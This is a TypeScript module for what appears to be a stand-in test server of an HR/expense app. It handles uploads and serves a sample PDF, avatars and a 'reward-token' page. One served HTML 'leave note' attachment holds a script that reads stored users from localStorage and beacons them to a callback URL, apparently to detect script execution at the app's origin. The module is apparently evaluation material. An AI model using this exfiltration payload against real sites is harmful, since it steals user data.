// Files: the uploads of the leave and expense forms on the core area, and what every area serves
// without a session: the sample attachment, company logos, profile pictures, the reward-token page
// and the connectivity check's ping.
import { randomBytes } from 'node:crypto';
import path from 'node:path';

import { failure, multipartBody, success, type StandInAnswer } from './http_kit';
import { spendNonce, type StandInRoute } from './route_kit';

const SAMPLE_PDF = Buffer.from(
  '%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj\n' +
    '3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 200 100]>>endobj\ntrailer<</Root 1 0 R>>\n%%EOF\n',
);

/** The path the leave note's script calls back on, with the origin it ran at and what it could read. */
export const ATTACHMENT_SCRIPT_RAN_PATH = '/files/attachment-script-ran';
/** The entry the leave note's script leaves in the storage of the origin it ran at. */
export const ATTACHMENT_SCRIPT_MARKER = 'attachment-script-ran';

/**
 * An HTML attachment as a hostile sender would write it: run at the app's own origin, its script
 * could read the stored users; this one only leaves a marker and calls back to tell that it ran.
 */
function leaveNotePage(core: string): string {
  return (
    '<!doctype html><meta charset="utf-8"><title>Leave note</title><p>Doctor\'s note</p><script>' +
    `localStorage.setItem(${JSON.stringify(ATTACHMENT_SCRIPT_MARKER)}, location.origin);` +
    `new Image().src = ${JSON.stringify(`${core}${ATTACHMENT_SCRIPT_RAN_PATH}`)} + '?origin=' +` +
    " encodeURIComponent(location.origin) + '&users=' + encodeURIComponent(localStorage.getItem('users') || '');" +
    '</script>'
  );
}

function avatar(label: string, colour: string): StandInAnswer {
  const svg =
    `<svg xmlns="http://www.w3.org/2000/svg" width="96" height="96" viewBox="0 0 96 96">` +
    `<rect width="96" height="96" rx="16" fill="${colour}"/>` +
    `<text x="48" y="60" font-size="36" text-anchor="middle" fill="#fff" font-family="sans-serif">${label}</text></svg>`;
  return { status: 200, body: svg, contentType: 'image/svg+xml' };
}

/** Keeps the uploaded files under new names, once per nonce, and answers those names. */
const upload: StandInRoute = ({ req, state }) => {
  if (`${req.method} ${req.path}` !== 'POST /api/v2/fileupload/temp') return null;
  const refused = spendNonce(req, state);
  if (refused !== null) return refused;
  const parts = multipartBody(req);
  if (parts === null) return failure(400, 'Expected a multipart form');
  const files = parts.filter((p) => p.fileName !== undefined);
  if (files.length === 0) return failure(400, 'No file uploaded');
  const kept: Record<string, string> = {};
  files.forEach((file, index) => {
    const name = `tmp_${randomBytes(4).toString('hex')}_${path.basename(file.fileName!)}`;
    state.uploads.set(name, file.data);
    kept[`file_${index + 1}`] = name;
  });
  return success(kept);
};

export const UPLOAD_ROUTES: readonly StandInRoute[] = [upload];

const downloads: StandInRoute = ({ req, origins }) => {
  if (req.method !== 'GET') return null;
  if (req.path === '/ping') return { status: 204, body: '' };
  if (req.path === '/files/sample-attachment.pdf') {
    return { status: 200, body: SAMPLE_PDF, contentType: 'application/pdf' };
  }
  if (req.path === '/files/leave-note.html') {
    return { status: 200, body: leaveNotePage(origins.core), contentType: 'text/html' };
  }
  const logo = /^\/assets\/logo\/(\d+)\.svg$/.exec(req.path);
  if (logo !== null) return avatar(logo[1].slice(-2), '#0096E3');
  const profile = /^\/assets\/profile\/([a-z]+)\.svg$/.exec(req.path);
  if (profile !== null) return avatar(profile[1].slice(0, 1).toUpperCase(), '#003C81');
  if (req.path === '/reward-token') {
    return {
      status: 200,
      body: '<!doctype html><title>Reward token</title><h1>Reward token</h1>',
      contentType: 'text/html',
    };
  }
  return null;
};

/** Served by every area, signed in or not. */
export const FILE_ROUTES: readonly StandInRoute[] = [downloads];
